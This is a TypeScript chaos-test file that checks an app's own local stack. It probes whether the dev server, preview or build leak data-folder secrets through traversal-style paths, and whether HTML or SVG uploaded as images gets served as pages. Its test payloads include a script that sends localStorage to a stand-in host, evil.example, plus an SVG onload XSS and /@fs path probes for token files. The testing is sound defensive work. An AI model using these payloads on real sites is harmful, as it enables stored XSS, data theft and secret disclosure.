// Where the stack's files can be reached and what they are served as: the data folder through the app's dev
// server, its preview and its build; pages and scripts uploaded as images or videos; and the names of images
// stored at the same moment.
import fs from 'node:fs';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { callsPerUserAtOnce } from '../../../local/http/caller_limit';
import { seedBusinessIds, seedUsers } from '../../../local/seed/seed_ids';
import { runToEnd, startProcess, waitForHttp } from '../../../local/process/managed_process';
import type { ChaosContext, ChaosKind, ChaosResult } from '../chaos_kind';
import { call, jsonInit, sharedStackKind as shared } from '../support/attack_client';
import { started } from '../support/npm_start_run';

const root = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '..', '..', '..');
const vite = path.join(root, 'node_modules', '.bin', 'vite');
const ok = (status: number) => status >= 200 && status < 300;

/** The spellings of a path into the data folder that a dev server or a preview might resolve. */
function spellings(dataDir: string, servedRoot: string, file: string): string[] {
  const relative = path.relative(servedRoot, path.join(dataDir, file)).split(path.sep).join('/');
  const absolute = path.join(dataDir, file);
  const dotted = relative.replace(/^\./, '%2e');
  return [
    `/${relative}`,
    `/${relative}?raw`,
    `/${relative}?import`,
    `/${relative}?url`,
    `/${dotted}`,
    `/src/../${relative}`,
    `/${encodeURIComponent(relative)}`,
    `/@fs${absolute}`,
    `/@fs${absolute}?raw`,
    `/@id/${relative}?raw`,
    `/@id/${absolute}?raw`,
  ];
}

/** Tries every spelling of each secret file at the server; a reply that carries the file's secret got through. */
async function probe(base: string, dataDir: string, servedRoot: string, secrets: Array<[string, string]>, result: ChaosResult, what: string): Promise<void> {
  for (const [file, secret] of secrets) {
    for (const spelling of spellings(dataDir, servedRoot, file)) {
      result.attempts += 1;
      const reply = await call(`${base}${spelling}`);
      if (ok(reply.status) && reply.text.includes(secret)) {
        result.successes += 1;
        console.log(`  got through: ${what} served ${spelling}`);
      }
    }
  }
}

/** A file of the data folder with a secret of its own in it, as the stack's own files hold. */
function plant(dataDir: string, file: string, secret: string): [string, string] {
  fs.mkdirSync(path.dirname(path.join(dataDir, file)), { recursive: true });
  fs.writeFileSync(path.join(dataDir, file), secret);
  return [file, secret];
}

const dataFolderThroughTheAppServer: ChaosKind = {
  name: 'the data folder through the app server',
  stack: 'own',
  async run({ settings, scratchDir }: ChaosContext): Promise<ChaosResult> {
    const result: ChaosResult = { attempts: 0, successes: 0, lost: 0 };
    const appUrl = `http://${settings.host}:${settings.appPort}`;
    const stamp = `${process.pid}-${Date.now()}`;
    // `npm start` with its data folder inside the project, as the default one is.
    const dataDir = path.join(root, `.local-data-chaos-${stamp}`);
    try {
      const run = await started(settings, dataDir);
      try {
        const token = fs.readFileSync(path.join(dataDir, 'admin_token'), 'utf8').trim();
        const processes = fs.readFileSync(path.join(dataDir, 'processes.json'), 'utf8');
        const secrets: Array<[string, string]> = [
          ['admin_token', token],
          ['processes.json', processes.slice(0, 40)],
          plant(dataDir, path.join('storage', settings.storageBucket, 'users', 'u1', 'issues', 'page.html'), `<script>/* ${stamp} */</script>`),
          plant(dataDir, path.join('google', 'chaos-oauth.json'), `{"grants":"${stamp}"}`),
        ];
        await probe(appUrl, dataDir, root, secrets, result, 'the dev server');
        const app = await call(`${appUrl}/`);
        if (!app.text.includes('<div id="root"')) throw new Error(`The dev server no longer serves the app (${app.status})`);
      } finally {
        await run.stop();
      }

      // The preview, with the data folder inside the build it serves.
      const outDir = path.join(scratchDir, 'preview-build');
      fs.mkdirSync(outDir, { recursive: true });
      fs.writeFileSync(path.join(outDir, 'index.html'), '<!doctype html><div id="root"></div>');
      const previewData = path.join(outDir, 'data');
      const previewSecrets = [plant(previewData, 'admin_token', `token-${stamp}`), plant(previewData, path.join('auth', 'accounts.json'), `{"salt":"${stamp}"}`)];
      const env = { ...process.env, TENDORA_DATA_DIR: previewData };
      const preview = startProcess(vite, ['preview', '--outDir', outDir, '--host', settings.host, '--port', String(settings.appPort), '--strictPort', '--bypass-lock'], { cwd: root, env, stdio: 'ignore' });
      try {
        await waitForHttp(appUrl, { timeoutMs: 60_000, process: preview, name: 'The preview' });
        await probe(appUrl, previewData, outDir, previewSecrets, result, 'the preview');
      } finally {
        await preview.stop();
      }

      // The build, with the data folder inside the public folder it copies.
      const publicData = path.join(root, 'public', `.chaos-data-${stamp}`);
      const buildSecret = plant(publicData, 'admin_token', `token-${stamp}`);
      const buildDir = path.join(scratchDir, 'build');
      try {
        const code = await runToEnd(vite, ['build', '--logLevel', 'error', '--outDir', buildDir], { cwd: root, env: { ...process.env, TENDORA_DATA_DIR: publicData }, stdio: 'ignore' });
        if (code !== 0) throw new Error(`The build failed (${code})`);
        result.attempts += 1;
        const copied = path.join(buildDir, path.relative(path.join(root, 'public'), publicData), buildSecret[0]);
        if (fs.existsSync(copied)) {
          result.successes += 1;
          console.log(`  got through: the build carries ${path.relative(buildDir, copied)}`);
        }
      } finally {
        fs.rmSync(publicData, { recursive: true, force: true });
      }
    } finally {
      fs.rmSync(dataDir, { recursive: true, force: true });
    }
    return result;
  },
};

const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64');

const pagesAsImages = shared('pages and scripts uploaded as images', async (client, tally) => {
  const owner = await client.signIn(seedUsers.owner.email);
  const folder = `businesses/${seedBusinessIds.salon}`;
  const page = Buffer.from('<html><script>fetch("https://evil.example/?" + JSON.stringify(localStorage))</script></html>');
  const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(document.domain)"/>');
  const tries: Array<[string, string, Buffer]> = [
    ['posts/page.png', 'image/png', page],
    ['logo/logo.png', 'image/png', svg],
    ['storefront-images/a.jpg', 'image/jpeg', page],
    ['resources/a.webp', 'image/webp', svg],
    ['owner-bio/clip.mp4', 'video/mp4', page],
    ['brand-story/clip.webm', 'video/webm', svg],
  ];
  for (const [file, type, bytes] of tries) {
    const { reply, downloadUrl } = await client.upload(owner.idToken, `${folder}/${file}`, type, bytes);
    let servedAsPage = false;
    if (downloadUrl) {
      const served = await call(downloadUrl);
      servedAsPage = served.headers.get('x-content-type-options') !== 'nosniff' || !served.headers.get('content-type')?.startsWith(type);
    }
    await tally.attempt(`${type} holding a page stored as ${file} (${reply.status})`, ok(reply.status) || servedAsPage);
  }
  const auth = { Authorization: `Bearer ${owner.idToken}` };
  const fallback = await call(`${client.url}/api/gbp/upload-media`, jsonInit('POST', { storagePath: `${folder}/posts/fallback.png`, imageBase64: page.toString('base64'), contentType: 'image/png' }, auth));
  await tally.attempt(`a page through the upload fallback as image/png (${fallback.status})`, ok(fallback.status));
  const post = await call(`${client.url}/api/gbp/posts`, jsonInit('POST', { businessId: seedBusinessIds.salon, topicType: 'STANDARD', summary: 'Chaos', imageBase64: svg.toString('base64'), imageContentType: 'image/png' }, auth));
  await tally.attempt(`a page as a post's inline image/png (${post.status})`, ok(post.status));
  // A real image is kept and shown in place, as the type it was checked as.
  const { reply, downloadUrl } = await client.upload(owner.idToken, `${folder}/posts/real.png`, 'image/png', png);
  if (!downloadUrl) throw new Error(`A real PNG was refused (${reply.status}: ${reply.text})`);
  const served = await call(downloadUrl);
  if (served.headers.get('content-type') !== 'image/png' || served.headers.get('x-content-type-options') !== 'nosniff' || served.headers.get('content-disposition')) {
    throw new Error(`A real PNG is served as ${served.headers.get('content-type')}, ${served.headers.get('content-disposition') ?? 'in place'}`);
  }
});

const imagesStoredAtOnce = shared('images of posts created at once', async (client, tally) => {
  const owner = await client.signIn(seedUsers.owner.email);
  const auth = { Authorization: `Bearer ${owner.idToken}` };
  // As many at once as one user may have in hand; each image differs in one byte after the PNG signature, so each
  // can be told from the others.
  const images = Array.from({ length: callsPerUserAtOnce }, (_, i) => Buffer.concat([png, Buffer.from([i])]));
  const replies = await Promise.all(
    images.map((image, i) =>
      call(`${client.url}/api/gbp/posts`, jsonInit('POST', { businessId: seedBusinessIds.salon, topicType: 'STANDARD', summary: `At once ${i}`, imageBase64: image.toString('base64'), imageContentType: 'image/png' }, auth)),
    ),
  );
  let lost = 0;
  for (const [i, reply] of replies.entries()) {
    if (!ok(reply.status)) throw new Error(`Post ${i} answered ${reply.status}: ${reply.text}`);
    const url = (JSON.parse(reply.text) as { post: { media?: Array<{ googleUrl?: string; sourceUrl?: string }> } }).post.media?.[0]?.sourceUrl ?? '';
    const own = await fetch(url).then(
      async (served) => served.ok && Buffer.from(await served.arrayBuffer()).equals(images[i]!),
      () => false,
    );
    await tally.attempt(`post ${i} shows another post's image or none`, !own);
    if (!own) lost += 1;
  }
  return lost;
});

export const kinds: ChaosKind[] = [pagesAsImages, imagesStoredAtOnce, dataFolderThroughTheAppServer];
